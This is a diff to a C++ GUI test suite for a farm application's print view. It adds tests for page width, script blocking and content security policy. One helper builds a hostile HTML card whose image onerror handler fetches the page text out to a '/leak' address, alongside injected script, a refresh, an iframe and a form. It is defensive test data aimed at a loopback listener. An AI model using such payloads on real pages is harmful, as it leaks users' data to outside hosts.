@@ -4,7 +4,10 @@
 #include <sys/socket.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <chrono>
+#include <fstream>
+#include <iterator>
 #include <regex>
 
 #include <gtest/gtest.h>
@@ -14,6 +17,7 @@
 #include "platform/gtk/gtk_web_view.h"
 #include "print/print_job.h"
 #include "tests/gui/print/print_session.h"
+#include "tests/gui/web_view/loopback_listener.h"
 #include "web/web_folder.h"
 
 namespace orvane::test {
@@ -177,6 +181,50 @@ TEST_F(PrintGuiTest, TheDocumentPrintsWithItsRelativeStyleSheetOnPortraitPagesWi
     });
 }
 
+// The medicine book as the farm page prints it, with its real style sheet: eleven columns of long
+// entries fit the width of an A4 portrait page (nothing, the right border included, is cut off),
+// and the dates are those of the screens, with their year.
+TEST_F(PrintGuiTest, TheFarmPagesMedicineBookFitsTheWidthOfThePage) {
+    std::ifstream sheetFile(fs::path(ORVANE_WEB_APP_FOLDER) / "css" / "print.css");
+    const std::string sheet((std::istreambuf_iterator<char>(sheetFile)), std::istreambuf_iterator<char>());
+    ASSERT_FALSE(sheet.empty());
+    fs::create_directories(session.webFolder() / "css");
+    session.serveFile("css/print.css", sheet);
+    const std::string html = commandOutput(std::string("'") + ORVANE_NODE + "' '" + ORVANE_MEDICINE_BOOK_PAGE + "'");
+    ASSERT_NE(html.find("<table>"), std::string::npos) << html;
+
+    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
+        platform.gtkPrintOperations().printToFileInsteadOfDialog(pdf("medicine-book.pdf"));
+        RunningPrint print(platform, window, html, "Medicine book");
+        ASSERT_TRUE(runUntil([&] { return print.done; })) << "the print never ended";
+        const PdfText read = readPdf(pdf("medicine-book.pdf"));
+        ASSERT_GT(read.width, 0);
+        EXPECT_NE(read.text.find("Milk clear"), std::string::npos) << "the last column is on the page";
+        EXPECT_NE(read.text.find("9 Dec 2026"), std::string::npos) << read.text;
+        // A course wraps at its dash, never inside a date.
+        EXPECT_NE(read.text.find("28 Nov –"), std::string::npos) << read.text;
+        EXPECT_NE(read.text.find("\n2 Dec 2026"), std::string::npos) << read.text;
+        EXPECT_TRUE(std::regex_search(read.text, std::regex("UK(\\s|\xC2\xA0)123450(\\s|\xC2\xA0)600001"))) << "a tag is never broken: " << read.text;
+        EXPECT_FALSE(std::regex_search(read.text, std::regex(R"(\d{4}-\d{2}-\d{2})"))) << "no ISO dates on paper";
+
+        // The table's words stay inside its cells, and the cells inside the page's margin (12 mm,
+        // 34 pt): a table wider than the page is clipped there, its last column's text running up
+        // to the very edge with no room for the cell's padding and right border. The farm line
+        // at the top of the first page (above 50 pt) ends at the margin itself.
+        const std::string boxes = commandOutput("pdftotext -bbox '" + pdf("medicine-book.pdf").string() + "' - 2>/dev/null");
+        const std::regex word(R"re(<word xMin="[\d.]+" yMin="([\d.]+)" xMax="([\d.]+)")re");
+        double right = 0;
+        int words = 0;
+        for (auto it = std::sregex_iterator(boxes.begin(), boxes.end(), word); it != std::sregex_iterator(); ++it) {
+            if (std::stod((*it)[1]) < 50) continue;
+            right = std::max(right, std::stod((*it)[2]));
+            ++words;
+        }
+        EXPECT_GT(words, 300);
+        EXPECT_LE(right, read.width - 34.0 - 3.5) << "the table runs past the right margin";
+    });
+}
+
 TEST_F(PrintGuiTest, ADarkDesktopStillPrintsTheLightDocument) {
     session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
         GtkSettings* desktop = gtk_settings_get_default();
@@ -206,6 +254,78 @@ TEST_F(PrintGuiTest, ADarkDesktopStillPrintsTheLightDocument) {
         EXPECT_EQ(read.text.find("dark scheme"), std::string::npos) << read.text;
         g_object_set(desktop, "gtk-application-prefer-dark-theme", FALSE, nullptr);
     });
+}
+
+// What a print document may hold when a value in it came from a hand-made farm document: script
+// in every form, a refresh, a frame and a form, all aimed at an address outside the application.
+std::string hostileCard(const std::string& outside, const std::string& refreshTo) {
+    return "<!doctype html><html><head><meta http-equiv='refresh' content='0;url=" + refreshTo +
+           "'><link rel='stylesheet' href='print.css'></head><body><h1>Card of ewe 1043</h1>"
+           R"(<img src='no-such-photo.jpg' onerror="fetch(')" + outside +
+           "/leak?' + encodeURIComponent(document.body.innerText)); location.href = '" + outside + R"(/onerror'">)"
+           "<script>document.body.append('A script of the document ran'); location.href = '" + outside +
+           "/script';</script>"
+           "<iframe src='" + outside + "/frame'></iframe>"
+           "<form action='" + outside + "/form' method='post'><input name='herd' value='all'></form>"
+           R"(<img src='javascript:location.href = ")" + outside + R"(/javascript-url"'>)"
+           "<p class='note'></p></body></html>";
+}
+
+TEST_F(PrintGuiTest, TheDocumentsOwnScriptsDoNotRunAndItGoesNowhere) {
+    LoopbackListener outside;
+    ASSERT_TRUE(outside.listening());
+    // What a refresh to the print view's own base address would show instead of the card.
+    session.serveFile("index.html", "<!doctype html><p>The farm page instead of the card</p>");
+    const std::vector<std::string> refreshes = {outside.origin() + "/refresh", PrintJob::kBaseURL};
+    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
+        for (size_t index = 0; index < refreshes.size(); ++index) {
+            const fs::path file = pdf("card-" + std::to_string(index) + ".pdf");
+            platform.gtkPrintOperations().printToFileInsteadOfDialog(file);
+            RunningPrint print(platform, window, hostileCard(outside.origin(), refreshes[index]));
+            ASSERT_TRUE(runUntil([&] { return print.done; })) << "the print never ended";
+            EXPECT_TRUE(print.loadFinished);
+
+            const PdfText read = readPdf(file);
+            EXPECT_NE(read.text.find("Card of ewe 1043"), std::string::npos) << refreshes[index] << read.text;
+            EXPECT_NE(read.text.find("Added by the style sheet"), std::string::npos) << read.text;
+            EXPECT_EQ(read.text.find("A script of the document ran"), std::string::npos) << read.text;
+            EXPECT_EQ(read.text.find("instead of the card"), std::string::npos) << read.text;
+        }
+    });
+    EXPECT_FALSE(outside.contacted()) << "the print view reached an address outside the application";
+}
+
+// The policy that every print document of the farm application declares, as that module has it.
+std::string printContentPolicy() {
+    std::ifstream in(std::string(ORVANE_WEB_APP_FOLDER) + "/js/core/print_html.js");
+    const std::string module(std::istreambuf_iterator<char>(in), {});
+    std::smatch match;
+    return std::regex_search(module, match, std::regex(R"re(PRINT_CONTENT_POLICY = "([^"]+)")re")) ? match[1].str()
+                                                                                                  : std::string();
+}
+
+TEST_F(PrintGuiTest, UnderItsOwnPolicyADocumentKeepsItsStyleSheetAndPhotosAndLoadsNothingFromOutside) {
+    LoopbackListener outside;
+    ASSERT_TRUE(outside.listening());
+    const std::string policy = printContentPolicy();
+    ASSERT_FALSE(policy.empty());
+    // A 1x1 PNG photo; the picture from outside stays pending if it is ever asked for.
+    const std::string html =
+        R"(<!doctype html><html><head><meta http-equiv='Content-Security-Policy' content=")" + policy +
+        R"("><link rel='stylesheet' href='print.css'></head>)"
+        "<body><h1>Herd book of Orvane</h1><p class='note'></p>"
+        "<img src='data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg=='>"
+        "<img src='" + outside.origin() + "/ewe.png'></body></html>";
+    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
+        platform.gtkPrintOperations().printToFileInsteadOfDialog(pdf("policy.pdf"));
+        RunningPrint print(platform, window, html);
+        ASSERT_TRUE(runUntil([&] { return print.done; })) << "the print never ended";
+        EXPECT_TRUE(print.loadFinished) << "a refused picture does not hold the load up";
+        const PdfText read = readPdf(pdf("policy.pdf"));
+        EXPECT_NE(read.text.find("Herd book of Orvane"), std::string::npos) << read.text;
+        EXPECT_NE(read.text.find("Added by the style sheet"), std::string::npos) << read.text;
+    });
+    EXPECT_FALSE(outside.contacted());
 }
 
 TEST_F(PrintGuiTest, ADocumentWhoseLoadNeverEndsIsPrintedAfterTheFallback) {
